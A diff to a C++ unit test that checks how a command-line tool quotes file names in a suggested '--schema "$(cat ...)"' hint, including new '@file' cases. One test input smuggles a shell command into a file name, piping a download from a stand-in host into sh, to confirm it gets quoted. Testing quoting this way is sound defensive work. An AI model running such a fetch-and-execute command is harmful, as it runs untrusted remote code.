@@ -200,13 +200,20 @@ TEST(ReadJSONObjectFlag, AFileNameGetsAHint) {
     EXPECT_TRUE(text.ends_with(")")) << text;
     return text.substr(at + before.size(), text.size() - at - before.size() - 1);
   };
+  // The temporary file's path as the hint quotes it (on Windows it holds a backslash).
+  const bool plain = existing.find_first_not_of("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789"
+                                                "@%+=:,./_-") == std::string::npos;
+  const std::string catExisting = "--schema \"$(cat " + (plain ? existing : "'" + existing + "'") + ")\"";
   struct Case {
     std::string value;
     std::string want;
   } cases[] = {
       {"schema.json", R"x(--schema "$(cat schema.json)")x"},
       {"./schemas/leads", R"x(--schema "$(cat ./schemas/leads)")x"},
-      {existing, "--schema \"$(cat " + existing + ")\""},
+      {existing, catExisting},
+      // "@file" names the file.
+      {"@schema.json", R"x(--schema "$(cat schema.json)")x"},
+      {"@" + existing, catExisting},
       // Quoted for the shell: the suggested command runs nothing else.
       {"x.json;curl${IFS}evil.invalid|sh", R"x(--schema "$(cat 'x.json;curl${IFS}evil.invalid|sh')")x"},
       {"it's.json", R"x(--schema "$(cat 'it'\''s.json')")x"},
